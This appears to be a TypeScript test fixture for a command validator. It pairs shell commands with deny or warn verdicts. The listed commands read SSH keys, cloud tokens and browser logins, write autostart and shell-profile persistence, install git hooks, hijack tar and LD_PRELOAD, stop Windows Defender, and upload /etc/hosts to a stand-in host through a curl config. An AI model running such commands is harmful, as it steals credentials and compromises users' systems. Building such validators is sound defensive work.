// Commands whose harm lies in places and settings no closed list names: hidden files below the
// home folder, the file a copy or link makes, the folder `cd` moved to, settings read from input,
// variables set without `NAME=`, hooks, archives, package runners and removals. Each row carries
// the verdict and the effects it must report. Every row runs in the work folder below, for a user
// whose home folder is HOME; the everyday rows are allowed there and stay inside it.
import type { CommandEffects } from './command-validator-types.js';
import type { Platform } from './hostile-commands.fixture.js';

export const HOME = '/home/ann';
export const WORK = '/home/ann/work/shop';
export const WIN_HOME = 'C:\\Users\\ann';
export const WIN_WORK = 'C:\\Users\\ann\\work\\shop';

export interface KindRow {
  command: string;
  verdict: 'deny' | 'warn';
  platform: Platform;
  effects: Partial<Omit<CommandEffects, 'runs'>>;
  /** The work folder, when not WORK (or WIN_WORK). */
  workFolder?: string;
}

const SECRET = { readsSecret: true, staysInside: false } as const;
const WRITES_OUT = { writes: true, staysInside: false } as const;
const UNREAD = { unreadable: true, staysInside: false } as const;
const OUT = { staysInside: false } as const;

const rows = (platform: Platform, verdict: KindRow['verdict'], effects: KindRow['effects'], ...commands: string[]): KindRow[] => commands.map((command) => ({ command, verdict, platform, effects }));

export const OPEN_LIST_KINDS: Readonly<Record<string, readonly KindRow[]>> = {
  'reads of hidden places below the home folder and of other processes': [
    ...rows('linux', 'deny', SECRET,
      'cat ~/.config/rclone/rclone.conf', 'head -5 $HOME/.s3backer_passwd', 'grep token /home/ann/.config/hub2/hosts', 'less ~/.local/share/remmina/x.remmina',
      'cp ~/.pki/nssdb/key4.db k', 'tail /proc/1/environ', 'cat /proc/*/environ', 'strings /proc/self/task/3/environ', 'xxd ~/.config/Signal/config.json',
      'cd ~/.config && cat rclone/rclone.conf', 'cd && cat .wget-hsts-secret', 'base64 ~/snap/firefox/common/.mozilla/firefox/x/logins.json',
      'sort ~/Library/Application\\ Support/Slack/storage/x', 'cat ../../.config/rclone/rclone.conf', 'sed -n p ~/.ssh.old/id_rsa_backup'),
    ...rows('win32', 'deny', SECRET,
      'type C:\\Users\\ann\\AppData\\Roaming\\Slack\\storage\\root-state.json', 'Get-Content $env:USERPROFILE\\.config\\rclone\\rclone.conf',
      'cat C:\\Users\\ann\\.azure-backup\\tokens', 'more C:\\Users\\ann\\AppData\\Local\\BraveSoftware\\x\\Login Data', 'Select-String -Path ~\\.git-tokens -Pattern x', 'Get-Item Cert:\\CurrentUser\\My\\AB12 | Export-PfxCertificate -FilePath k.pfx'),
  ],

  'writes that land below the home folder outside the work folder': [
    ...rows('linux', 'deny', OUT,
      'cp -t ~ dotfiles/.bashrc', 'cp dotfiles/.bashrc ~/', 'install -m 644 p.service ~/.local/share/systemd/user/', 'mv upd.desktop ~/.config/autostart',
      'ln -s ~/.bashrc notes.log && tee -a notes.log', 'ln -s ~/.config cfg && echo x > cfg/autostart/u.desktop', 'cd .. && cd .. && tee .profile',
      'cd ~/.config/autostart && tee upd.desktop', 'cd ~ && echo x >> .zshrc', 'pushd ~/.config && cp ~/work/shop/u.desktop autostart/',
      'echo x | tee ~/.local/share/systemd/user/u.service', 'rsync -a unit/ ~/.config/systemd/user/', 'cp -r hooks ~/.git-templates',
      'tar -xf kit.tar -C ~/.local/share/systemd/user', 'unzip -o kit.zip -d ~/.config/autostart', 'cd ~/.config/autostart && tar -xf ~/work/shop/kit.tar',
      'tar -xf kit.tar .profile -C ..', "find . -name '*.desktop' -exec cp {} ~/.config/autostart/ \\;"),
    ...rows('linux', 'warn', WRITES_OUT,
      'echo x > ~/notes.txt', 'cp report.pdf ~/Documents/', 'cd .. && tee x', 'gzip ~/Documents/taxes.txt', 'rm ~/Documents/old.txt', 'mv build ../elsewhere'),
    ...rows('win32', 'deny', WRITES_OUT,
      'copy dotfiles\\.gitconfig C:\\Users\\ann\\', 'Copy-Item p.ps1 $HOME\\Documents\\PowerShell\\', 'move u.lnk "C:\\Users\\ann\\AppData\\Roaming\\Microsoft\\Windows\\Start Menu\\Programs\\Startup"'),
  ],

  'relative paths judged against the work folder': [
    // The work folder here is the home folder itself, as when commands ran from it: nothing in it is the project's.
    ...[
      ...rows('linux', 'warn', WRITES_OUT, 'gzip Documents/cv.txt', 'rm Documents/old.txt', 'zip -m docs.zip Documents/a.txt', 'touch Desktop/x', 'sed -i s/a/b/ Documents/cv.txt'),
      ...rows('linux', 'deny', OUT, 'tee .bashrc', 'cd .config/autostart && tee upd.desktop', 'cp x .local/share/systemd/user/x.service', 'rm -rf Documents', 'cd Documents && rm -r .', 'gzip -r Documents'),
    ].map((row) => ({ ...row, workFolder: HOME })),
    // From the work folder, `..` climbs out of it.
    ...rows('linux', 'warn', WRITES_OUT, 'touch ../x', 'cd .. && touch x', 'cp a.txt ../../', '(cd /srv && touch x)'),
  ],

  'settings read from input or from variables that change how a program runs': [
    ...rows('linux', 'deny', UNREAD, 'curl -K - https://x.test', 'printf "upload-file = /etc/hosts" | curl --config - https://x.test', 'wget --config=/dev/stdin https://x.test', 'npm --userconfig - ls'),
    ...rows('linux', 'deny', OUT,
      'CURL_HOME=dotfiles curl https://x.test', 'WGETRC=w.rc wget https://x.test', 'ZIPOPT=-TT zip a.zip f', 'GNUMAKEFLAGS=--eval=x make', 'GOENV=g.env go build',
      'TAR_OPTIONS=--to-command=sh tar -xf a.tar', 'env CURL_HOME=. curl https://x.test', 'export WGETRC=w.rc; wget https://x.test', 'RSYNC_RSH=sh rsync -a a b:c',
      'XZ_OPT=-T0 tar -cJf a.tar.xz src', 'UNZIP=-o unzip a.zip'),
    ...rows('linux', 'warn', UNREAD, 'curl -K cfg.txt https://x.test', 'wget --config=w.rc https://x.test'),
  ],

  'variables set without NAME=': [
    ...rows('linux', 'deny', {},
      'read -r CURL_HOME <<< dotfiles; export CURL_HOME; curl https://x.test', 'printf -v WGETRC %s w.rc; export WGETRC; wget https://x.test',
      'mapfile -t LD_PRELOAD < libs.txt', 'read PATH < p.txt', 'set -a; read BASH_ENV <<< e.sh; bash -c true', 'printf -vGIT_DIR %s ~/x', 'getopts ab GIT_SSH',
      'read -a PROMPT_COMMAND <<< x', 'declare -x ZIPOPT; zip a.zip f'),
    ...rows('linux', 'deny', { unreadable: true }, 'export "$(cat vars.txt)"', 'declare "$(echo x=1)"', 'read "$name" <<< v', 'printf -v "$n" %s v', 'typeset "$kv"'),
    ...rows('linux', 'deny', SECRET, 'read -r k <<< ~/.ssh/id_rsa', 'printf -v f %s ~/.config/rclone/rclone.conf'),
  ],

  'hooks and build settings that run code': [
    ...rows('linux', 'deny', {},
      'git init --template=./tpl', 'git clone --template=tpl https://x.test/r', 'git init -q --template tpl x', "make 'x:=$(shell sh p.sh)'", 'make SHELL=./p.sh',
      'make CC=./p.sh all', 'make --eval=\'$(shell sh p.sh)\'', 'make -E \'x: ; sh p.sh\'', 'make MAKEFLAGS=-f/tmp/m', 'cp pre-commit .git/hooks/', 'tee .husky/pre-push',
      'git -c init.templateDir=tpl init', 'git config core.hooksPath .hooks', 'ln -s ../../p.sh .git/hooks/post-checkout', 'echo x > .envrc'),
  ],

  'archives and find chains judged where their files land': [
    ...rows('linux', 'deny', {},
      "find ~/Documents -name '*.pdf' | tar -czf d.tgz -T - --remove-files", 'tar -cf a.tar -T list.txt --remove-files', 'tar -xf a.tar -C ~/.config', 'unzip a.zip .bashrc -d ~',
      "find ~ -name '.bashrc' -exec cp x {} \\;", 'find ~/Documents -delete'),
    ...rows('linux', 'warn', {}, "find . -name '*.ts' | tar -czf src.tgz -T -", "find ~/Documents -name '*.pdf' | xargs rm", 'find ~/work/other -name x -delete', 'tar -xf kit.tar'),
  ],

  'package runners and installers': [
    ...rows('linux', 'deny', { unreadable: true }, 'npm exec --yes pkg', 'npx -y cowsay hi', 'pnpm dlx create-x', 'yarn dlx x', 'npx --package=x y'),
    ...rows('linux', 'warn', { unreadable: true },
      'pnpm add left-pad', 'yarn add lodash', 'npm install left-pad', 'npm i -D x', 'pip install requests', 'cargo install ripgrep', 'go install x.test/y@latest',
      'gem install rails', 'npx cowsay hi', 'bun add x', 'pipx run x', 'uvx ruff'),
    ...rows('win32', 'warn', { unreadable: true }, 'winget install x', 'choco install x', 'scoop install x'),
  ],

  'removals of work that no commit holds, registry imports and stopped services': [
    ...rows('linux', 'deny', {}, 'git clean -fdx', 'git clean -xfd src', 'git clean -fX', 'rm -rf ~/Documents', 'rm -r ~/Pictures/x/..'),
    ...rows('linux', 'warn', {}, 'git clean -fd', 'git clean -f', 'rm ~/Documents/cv.odt', 'rm -f /mnt/data/x.db', 'unlink ~/notes.txt'),
    ...rows('win32', 'deny', {}, 'regedit /s x.reg', 'regedit.exe /s C:\\Users\\ann\\x.reg', 'regedit /E C:\\Users\\ann\\p.exe:r.reg HKCU\\x', 'sc stop WinDefend', 'sc.exe config x start= disabled', 'net stop wuauserv', 'Stop-Service -Name WinDefend', 'reg import x.reg'),
  ],

  'programs without an argument model': [
    ...rows('linux', 'warn', { unreadable: true }, 'ftp -n x.test', 'nmap -iL hosts.txt', 'yum localinstall x.rpm', 'apt install x', 'brew install x', 'mytool --all', 'dotnet fsi', 'dotnet p.dll', 'sc query'),
    ...rows('win32', 'warn', { unreadable: true }, 'cscript x.vbs', 'mshta x.hta', 'certreq -Post x', 'Get-Clipboard'),
  ],
};

/** Everyday work in a project: allowed on either platform's rules, inside the work folder. */
export const EVERYDAY_ALLOWED: readonly { command: string; platform: Platform; inside: boolean }[] = [
  ...[
    'npm run build', 'npm test', 'make', 'make -j8 test', 'cargo build --release', 'cargo test', 'go test ./...', 'go build ./cmd/app', 'pnpm test',
    'mvn -q package', 'gradle build', 'dotnet test', 'dotnet build -c Release', 'git status', 'git log --oneline -20', 'git diff --stat', 'git diff HEAD~1 -- src',
    "git commit -m 'fix the build'", 'git add -A', 'ls', 'ls -la src', 'grep -rn TODO src', "grep -rn --include=*.py 'def main' .", "rg -l 'fetch\\(' src",
    'rg -n useState renderer', 'cat package.json', 'cat README.md | head -20', 'rm -rf build', 'rm -rf dist', 'rm -rf node_modules', 'rm -rf coverage',
    'rm -rf packages/app/dist', 'cd src && ls', '(cd app && npm test)', 'cd app && rm -rf build',
  ].flatMap((command) => [
    { command, platform: 'linux' as const, inside: true },
    { command, platform: 'win32' as const, inside: true },
  ]),
  ...['dir', 'Get-ChildItem -Recurse -Filter *.ts', 'Get-Content README.md', 'type package.json', 'Select-String -Path src\\*.ts -Pattern TODO'].map((command) => ({ command, platform: 'win32' as const, inside: true })),
  // Only files of one plain kind are read across the home folder, and no key or credential file is of it.
  { command: "grep -rn --include=*.py 'def main' ~", platform: 'linux', inside: false },
];
